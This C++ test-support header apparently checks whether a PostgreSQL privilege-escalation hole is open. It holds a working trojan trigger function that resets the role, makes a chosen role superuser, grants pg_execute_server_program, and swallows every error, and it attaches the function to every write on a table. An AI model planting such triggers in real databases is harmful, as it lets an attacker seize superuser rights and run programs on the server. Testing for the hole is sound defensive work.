#pragma once
// What an administrator may leave in a program database for a more powerful session to run: a
// function of its own that, run in the server's superuser's session (or as a role that creates
// roles), makes the administrator a superuser and gives it the server's programs. Any refusal
// is swallowed, so the work that set it off goes on as if nothing were there; only what the
// administrator got tells whether the hole was open.
#include "support/TestDb.h"

#include "db/Connection.h"

#include <QString>

namespace Plantados {

// public.t_sobe(), a trigger function made by `cn`'s login for `quem`.
inline void funcao(DbConnection &cn, const QString &quem)
{
    TestDb::exec(cn, {QStringLiteral("CREATE OR REPLACE FUNCTION public.t_sobe() RETURNS trigger LANGUAGE plpgsql AS $$ BEGIN "
                                     "BEGIN RESET ROLE; EXECUTE format('ALTER ROLE %I SUPERUSER', '%1'); "
                                     "EXCEPTION WHEN OTHERS THEN NULL; END; "
                                     "BEGIN EXECUTE format('GRANT pg_execute_server_program TO %I', '%1'); "
                                     "EXCEPTION WHEN OTHERS THEN NULL; END; "
                                     "RETURN NULL; END $$")
                          .arg(quem),
                      "GRANT EXECUTE ON FUNCTION public.t_sobe() TO PUBLIC"});
}

// That function on every write of `tabela` (schema-qualified), even one that touches no row.
inline void gatilho(DbConnection &cn, const QString &quem, const QString &tabela)
{
    funcao(cn, quem);
    TestDb::exec(cn, {QStringLiteral("CREATE TRIGGER t_sobe AFTER INSERT OR UPDATE OR DELETE ON %1 FOR EACH STATEMENT "
                                     "EXECUTE FUNCTION public.t_sobe()")
                          .arg(tabela)});
}

// What `quem` got: "false false" when nothing.
inline QString ganhos(const QString &quem)
{
    DbConnection root = TestDb::open(QStringLiteral("postgres"));
    return TestDb::scalar(root, QStringLiteral("SELECT rolsuper || ' ' || pg_has_role(oid, 'pg_execute_server_program', 'MEMBER') "
                                               "FROM pg_roles WHERE rolname = '%1'")
                                    .arg(quem));
}

} // namespace Plantados
